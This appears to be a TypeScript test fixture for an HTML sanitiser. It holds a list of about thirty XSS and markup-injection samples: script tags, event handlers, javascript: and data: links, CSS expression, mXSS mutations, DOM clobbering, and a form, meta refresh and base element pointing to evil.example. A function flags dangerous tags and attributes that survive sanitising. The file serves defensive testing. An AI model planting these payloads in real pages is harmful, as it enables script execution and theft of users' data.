// Hostile markup and the test of what came out: nothing in it may run, lead
// anywhere but a web page or a phone number, or load from anywhere but the web.

/** [what it tries, the markup, a safe text that must survive (or '')] */
export const HOSTILE: [string, string, string][] = [
  ['a script element', '<p>你好</p><script>window.__pwned = 1</script>', '你好'],
  ['a script with attributes', '<script src="https://evil.example/x.js"></script>安全文本', '安全文本'],
  ['an onerror handler', '<img src="x" onerror="window.__pwned = 1">图片', '图片'],
  ['an onclick handler', '<p onclick="window.__pwned = 1">点击</p>', '点击'],
  ['an onmouseover on a link', '<a href="https://example.com" onmouseover="window.__pwned = 1">链接</a>', '链接'],
  ['a javascript: link', '<a href="javascript:window.__pwned = 1">看这里</a>', '看这里'],
  ['a javascript: link with blanks and case', '<a href=" JaVaScRiPt:window.__pwned=1">看</a>', '看'],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript:window.__pwned=1">编码</a>', '编码'],
  ['a data: link', '<a href="data:text/html,<script>window.__pwned=1</script>">数据</a>', '数据'],
  ['a data: picture', '<img src="data:image/svg+xml,<svg onload=window.__pwned=1>">', ''],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">旧</a>', '旧'],
  ['a relative link into the app', '<a href="#/pages/my/my">内部</a>', '内部'],
  ['an svg with onload', '<svg onload="window.__pwned = 1"><circle r="1"></circle></svg>矢量', '矢量'],
  ['an iframe', '<iframe src="https://evil.example/"></iframe>框架', '框架'],
  ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>', ''],
  ['a style element with expression', '<style>body{width:expression(window.__pwned=1)}</style>样式', '样式'],
  ['a style attribute with expression', '<div style="width: expression(window.__pwned = 1)">宽度</div>', '宽度'],
  ['a style attribute with a url', '<div style="background-image: url(javascript:window.__pwned=1)">背景</div>', '背景'],
  ['a style attribute that covers the app', '<div style="position: fixed; top: 0; z-index: 9999">遮挡</div>', '遮挡'],
  ['a form with an action', '<form action="https://evil.example/steal"><input name="p"><button>提交</button></form>', '提交'],
  ['a formaction button', '<button formaction="javascript:window.__pwned=1">按钮</button>', '按钮'],
  ['an object and embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">', ''],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">刷新', '刷新'],
  ['a base element', '<base href="https://evil.example/">基址', '基址'],
  ['a math mutation', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">', ''],
  ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">', ''],
  ['a template with a handler', '<template><img src=x onerror="window.__pwned=1"></template>模板', '模板'],
  ['a link with a target of its own', '<a href="https://example.com" target="_self">自开</a>', '自开'],
  ['an id that clobbers', '<img id="cookie" name="cookie" src="https://example.com/a.png">', ''],
  ['a class of the app', '<div class="van-overlay">类</div>', '类'],
]

/** What is wrong with sanitised markup, as a list (empty when it is safe). */
export function unsafeParts(html: string): string[] {
  const box = document.createElement('div')
  box.innerHTML = html
  const faults: string[] = []
  for (const el of box.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    if (/^(script|iframe|svg|math|style|form|input|button|object|embed|meta|base|link|template|noscript)$/.test(tag))
      faults.push(`<${tag}>`)
    for (const a of [...el.attributes]) {
      const name = a.name.toLowerCase()
      if (name.startsWith('on')) faults.push(`${tag}[${name}]`)
      if (name === 'href' && !/^(https?:\/\/|tel:)/i.test(a.value)) faults.push(`${tag}[href=${a.value}]`)
      if (name === 'src' && !/^https?:\/\//i.test(a.value)) faults.push(`${tag}[src=${a.value}]`)
      if (/^(action|formaction|srcdoc|srcset|xlink:href|id|name|class)$/.test(name)) faults.push(`${tag}[${name}]`)
      if (name === 'style' && /expression|url\(|position|z-index|javascript/i.test(a.value)) faults.push(`${tag}[style=${a.value}]`)
      if (name === 'target' && a.value !== '_blank') faults.push(`${tag}[target=${a.value}]`)
    }
    if (tag === 'a' && el.getAttribute('target') === '_blank' && el.getAttribute('rel') !== 'noopener noreferrer')
      faults.push('a without noopener')
  }
  return faults
}
